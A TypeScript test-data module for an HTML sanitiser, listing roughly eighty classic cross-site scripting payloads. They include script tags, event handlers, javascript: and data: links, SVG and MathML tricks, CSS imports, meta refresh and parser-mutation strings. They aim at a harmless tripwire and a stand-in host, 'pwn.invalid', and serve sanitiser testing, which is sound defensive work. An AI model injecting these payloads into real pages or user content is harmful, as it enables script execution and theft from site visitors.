/**
 * Hostile markup for the rich-text sanitiser: the classic ways of getting script, a request or a
 * page-wide effect out of an HTML fragment. Test data only (the sanitiser's unit table and the
 * reader's browser test use it); no page imports it.
 *
 * Each payload is built around `run`, the script it would run if anything of it got through, and
 * `host`, an address nothing of ours ever loads. The browser test passes a tripwire for `run`
 * and watches for requests to `host`.
 */
export interface HostilePayload {
  /**
   * Handler payloads get this name from their table row, event first and then tag, so the `img`
   * row reads as onerror on img. The tags in that table are all different, which keeps the
   * generated titles apart; a second row for the same tag needs a different event. Where `keeps`
   * is absent, the payload makes no claim about surviving text, even if its markup contains some,
   * as the handler rows with a closing tag do.
   */
  name: string; // what it tries, for the test titles
  html: string;
  keeps?: string; // harmless text of the payload that must survive sanitising
}

/**
 * Works both in a browser and in a Node runtime that lacks `btoa`; the `typeof` test avoids the
 * ReferenceError that naming a missing global would raise. The 'binary' encoding takes one byte
 * per character, as `btoa` does, so both branches give the same text: 'abc' becomes 'YWJj'. Input
 * must stay within character codes 0 to 255, since `btoa` throws above that. This matters for
 * `run`, which is part of every string encoded here, while the Chinese sample texts are never
 * passed in.
 */
const b64 = (s: string) => (typeof btoa === 'function' ? btoa(s) : Buffer.from(s, 'binary').toString('base64'));

/** Every tag that a handler has been hung on in the wild, with an event that fires by itself or on a tap. */
const HANDLER_TAGS: [tag: string, attrs: string, event: string, close: boolean][] = [
  ['img', 'src="x"', 'onerror', false],
  ['image', 'src="x"', 'onerror', false],
  ['svg', '', 'onload', true],
  ['body', '', 'onload', true],
  ['video', 'src="x"', 'onerror', true],
  ['audio', 'src="x"', 'onerror', true],
  ['source', 'src="x"', 'onerror', false],
  ['input', 'autofocus', 'onfocus', false],
  ['select', 'autofocus', 'onfocus', true],
  ['textarea', 'autofocus', 'onfocus', true],
  ['details', 'open', 'ontoggle', true],
  ['marquee', '', 'onstart', true],
  ['div', 'tabindex="0" autofocus', 'onfocusin', true],
  ['p', '', 'onmouseover', true],
  ['a', 'href="#"', 'onclick', true],
  ['button', '', 'onclick', true],
  ['table', 'background="x"', 'onerror', true],
  ['object', 'data="x"', 'onerror', true],
  ['style', '', 'onload', true],
  ['link', 'rel="stylesheet" href="x"', 'onload', false],
  ['math', '', 'onclick', true],
];

/** The classic payload list, every one aimed at `run` and `host`. */
export function classicPayloads(run = 'top.__pwned=1', host = 'pwn.invalid'): HostilePayload[] {
  // With the default argument this is `javascript:top.__pwned=1`. It is inserted without escaping
  // into quoted attributes, CSS `url()` values and a meta refresh, and `run` itself also goes into
  // unquoted attributes. So `run` must contain no blanks, quotes or angle brackets: with `a b`, an
  // unquoted handler would end after `a`, and `b` would become a separate attribute. The variants
  // in mixed case, with an entity, a tab or a CSS escape spell the scheme out by hand, because
  // there the spelling is what is being tested.
  const js = `javascript:${run}`;
  // A minimal page to be carried inside data: addresses. The link and the embed take it in base64,
  // whose alphabet has no quotes or angle brackets, and the picture takes it percent-encoded,
  // where the opening bracket becomes %3C. Either way it fits in a double-quoted attribute, and
  // the outer markup shows no script element until the address is decoded. A check that only
  // searches the fragment's text for tags would therefore not see it.
  const htmlPage = `<script>${run}</script>`;
  // Each handler row expands to one entry: `img` gives an unclosed tag with `src="x"` and
  // `onerror="top.__pwned=1"`, while `svg`, whose last field is true, also gets sample text and a
  // closing tag. Some entries hold neither `run` nor `host`, such as the vbscript link, the meta
  // policy, the clobbering names and the opener link. For these neither a tripwire nor a watch on
  // requests can fire, so a test has to look at the sanitised markup itself.
  const list: HostilePayload[] = [
    // script elements
    { name: 'script element', html: `<p>正文</p><script>${run}</script>`, keeps: '正文' },
    { name: 'script with a remote source', html: `<SCRIPT SRC=//${host}/x.js></SCRIPT>` },
    { name: 'script split around a script', html: `<scr<script>ipt>${run}</scr</script>ipt>` },
    { name: 'script after a stray bracket', html: `<<script>${run};//<</script>` },
    { name: 'script with a type', html: `<script type="text/javascript">${run}</script>` },
    { name: 'script in a comment that closes early', html: `<!-- --!><script>${run}</script> -->` },
    // handlers, written in the odd ways that slip past string filters
    ...HANDLER_TAGS.map(([tag, attrs, event, close]) => ({
      name: `${event} on <${tag}>`,
      html: `<${tag} ${attrs} ${event}="${run}">${close ? `内容</${tag}>` : ''}`,
    })),
    { name: 'handler in mixed case', html: `<IMG SRC=x OnErRoR=${run}>` },
    { name: 'handler after a slash', html: `<img/src=x/onerror=${run}>` },
    { name: 'handler after a newline', html: `<img src=x\nonerror=${run}>` },
    { name: 'handler in a broken tag', html: `<p <img src=x onerror=${run}>>段落</p>` },
    // addresses that run script or carry a page
    { name: 'javascript: link', html: `<a href="${js}">点我</a>`, keeps: '点我' },
    { name: 'javascript: link in mixed case', html: `<a href="JaVaScRiPt:${run}">点我</a>`, keeps: '点我' },
    { name: 'javascript: link behind an entity', html: `<a href="&#106;avascript:${run}">点我</a>`, keeps: '点我' },
    { name: 'javascript: link split by a tab', html: `<a href="java&#x09;script:${run}">点我</a>`, keeps: '点我' },
    { name: 'javascript: link after blanks', html: `<a href=" \n javascript:${run}">点我</a>`, keeps: '点我' },
    { name: 'vbscript: link', html: `<a href="vbscript:msgbox(1)">点我</a>`, keeps: '点我' },
    { name: 'data: page link', html: `<a href="data:text/html;base64,${b64(htmlPage)}">点我</a>`, keeps: '点我' },
    { name: 'data: page in a picture', html: `<img src="data:text/html,${encodeURIComponent(htmlPage)}">` },
    { name: 'javascript: picture', html: `<img src="${js}">` },
    { name: 'javascript: frame', html: `<iframe src="${js}"></iframe>` },
    { name: 'remote frame', html: `<iframe src="https://${host}/frame"></iframe>` },
    { name: 'form action', html: `<form action="${js}"><button>提交</button></form>` },
    { name: 'button formaction', html: `<button formaction="${js}">提交</button>` },
    { name: 'image input formaction', html: `<input type="image" src="x" formaction="${js}">` },
    { name: 'object data', html: `<object data="${js}"></object>` },
    { name: 'embed source', html: `<embed src="data:text/html;base64,${b64(htmlPage)}">` },
    { name: 'image map area', html: `<map name="m"><area shape="rect" coords="0,0,99,99" href="${js}"></map><img src="x" usemap="#m">` },
    { name: 'MathML link', html: `<math href="${js}"><mi>点我</mi></math>` },
    { name: 'MathML action', html: `<math><maction actiontype="statusline" xlink:href="${js}">点我</maction></math>` },
    // SVG
    { name: 'SVG script', html: `<svg><script>${run}</script></svg>` },
    { name: 'SVG script by address', html: `<svg><script xlink:href="data:,${run}"></script></svg>` },
    { name: 'SVG link', html: `<svg><a xlink:href="${js}"><text x="20" y="20">点我</text></a></svg>` },
    { name: 'SVG link by href', html: `<svg><a href="${js}"><text x="20" y="20">点我</text></a></svg>` },
    { name: 'SVG animate into a link', html: `<svg><a><animate attributeName="href" values="${js}"/><text x="20" y="20">点我</text></a></svg>` },
    { name: 'SVG set of a handler', html: `<svg><rect width="10" height="10"><set attributeName="onmouseover" to="${run}"/></rect></svg>` },
    { name: 'SVG use of an outside document', html: `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${run}"/></svg>`)}#x"/></svg>` },
    { name: 'SVG foreignObject script', html: `<svg><foreignObject><script>${run}</script></foreignObject></svg>` },
    // styles
    { name: 'style sheet importing from outside', html: `<style>@import 'https://${host}/x.css';</style><p>正文</p>`, keeps: '正文' },
    { name: 'style sheet with a javascript: address', html: `<style>body{background:url("${js}")}</style>` },
    { name: 'style sheet restyling the page', html: `<style>.hoc-nav-bar-od,body>*{display:none!important}</style><p>正文</p>`, keeps: '正文' },
    { name: 'SVG style sheet', html: `<svg><style>@import 'https://${host}/x.css';</style></svg>` },
    { name: 'style attribute javascript: address', html: `<div style="background:url(${js})">正文</div>`, keeps: '正文' },
    { name: 'style attribute expression()', html: `<div style="width:expression(${run})">正文</div>`, keeps: '正文' },
    { name: 'style attribute behaviour', html: `<div style="behavior:url(https://${host}/x.htc)">正文</div>`, keeps: '正文' },
    { name: 'style attribute binding', html: `<div style="-moz-binding:url(https://${host}/x.xml#x)">正文</div>`, keeps: '正文' },
    { name: 'style attribute escaped javascript:', html: `<div style="background:url(java\\73 cript:${run})">正文</div>`, keeps: '正文' },
    { name: 'style attribute commented javascript:', html: `<div style="background:url(java/**/script:${run})">正文</div>`, keeps: '正文' },
    { name: 'style attribute import', html: `<div style="@import 'https://${host}/x.css'">正文</div>`, keeps: '正文' },
    { name: 'outside style sheet link', html: `<link rel="stylesheet" href="https://${host}/x.css">` },
    // document-wide elements
    { name: 'base address', html: `<base href="https://${host}/"><a href="x">点我</a>`, keeps: '点我' },
    { name: 'meta refresh to javascript:', html: `<meta http-equiv="refresh" content="0;url=${js}">` },
    { name: 'meta refresh away', html: `<meta http-equiv="refresh" content="0;url=https://${host}/">` },
    { name: 'meta policy', html: `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">` },
    { name: 'frame with srcdoc', html: `<iframe srcdoc="<script>${run}</script>"></iframe>` },
    { name: 'frame with escaped srcdoc', html: `<iframe srcdoc="&lt;img src=x onerror=${run}&gt;"></iframe>` },
    { name: 'srcdoc on an allowed tag', html: `<div srcdoc="<script>${run}</script>">正文</div>`, keeps: '正文' },
    // nested, broken and mutating markup
    { name: 'unclosed picture', html: `<div><img src=x onerror=${run}//` },
    { name: 'markup in an attribute', html: `<a href="https://ok.example/" title="</a><img src=x onerror=${run}>">点我</a>`, keeps: '点我' },
    { name: 'markup in a comment', html: `<!--<img src=x onerror=${run}>--><p>正文</p>`, keeps: '正文' },
    { name: 'markup in CDATA', html: `<![CDATA[<img src=x onerror=${run}>]]>` },
    { name: 'markup in a title', html: `<title><img src=x onerror=${run}></title>` },
    { name: 'markup in a textarea', html: `<textarea><img src=x onerror=${run}></textarea>` },
    { name: 'markup in xmp', html: `<xmp><img src=x onerror=${run}></xmp>` },
    { name: 'markup in noembed', html: `<noembed><img src=x onerror=${run}></noembed>` },
    { name: 'markup in noframes', html: `<noframes><img src=x onerror=${run}></noframes>` },
    { name: 'markup after plaintext', html: `<plaintext><img src=x onerror=${run}>` },
    { name: 'markup in a template', html: `<template><img src=x onerror=${run}></template>` },
    { name: 'noscript that closes inside an attribute', html: `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>` },
    { name: 'SVG style that closes inside an attribute', html: `<svg></p><style><a id="</style><img src=1 onerror=${run}>">` },
    { name: 'MathML table style mutation', html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${run}&gt;">` },
    { name: 'nested forms across MathML', html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run}>` },
    { name: 'SVG style holding markup', html: `<svg><style><img src=x onerror=${run}></style></svg>` },
    { name: 'select holding a template', html: `<select><template><img src=x onerror=${run}></template></select>` },
    { name: 'null byte in a tag name', html: `<scr\u0000ipt>${run}</scr\u0000ipt>` },
    { name: 'null byte in a handler name', html: `<img src=x on\u0000error=${run}>` },
    { name: 'clobbering a document property', html: `<img name="cookie" src="x"><form id="location"></form>` },
    { name: 'opener kept by target and rel', html: `<a href="https://ok.example/" target="_self" rel="opener">站点</a>`, keeps: '站点' },
  ];
  // The array is built anew on each call, so a caller may filter or change it without affecting
  // another. The strings must keep their exact form: wrong nesting, stray brackets, real newlines
  // and null characters decide which tree a parser builds, and tidying them would turn an entry
  // into a different test. In the noscript entry, for example, a parser with scripting off sees
  // the picture as part of a title attribute, while one with scripting on ends the noscript early
  // and creates a real picture element.
  return list;
}
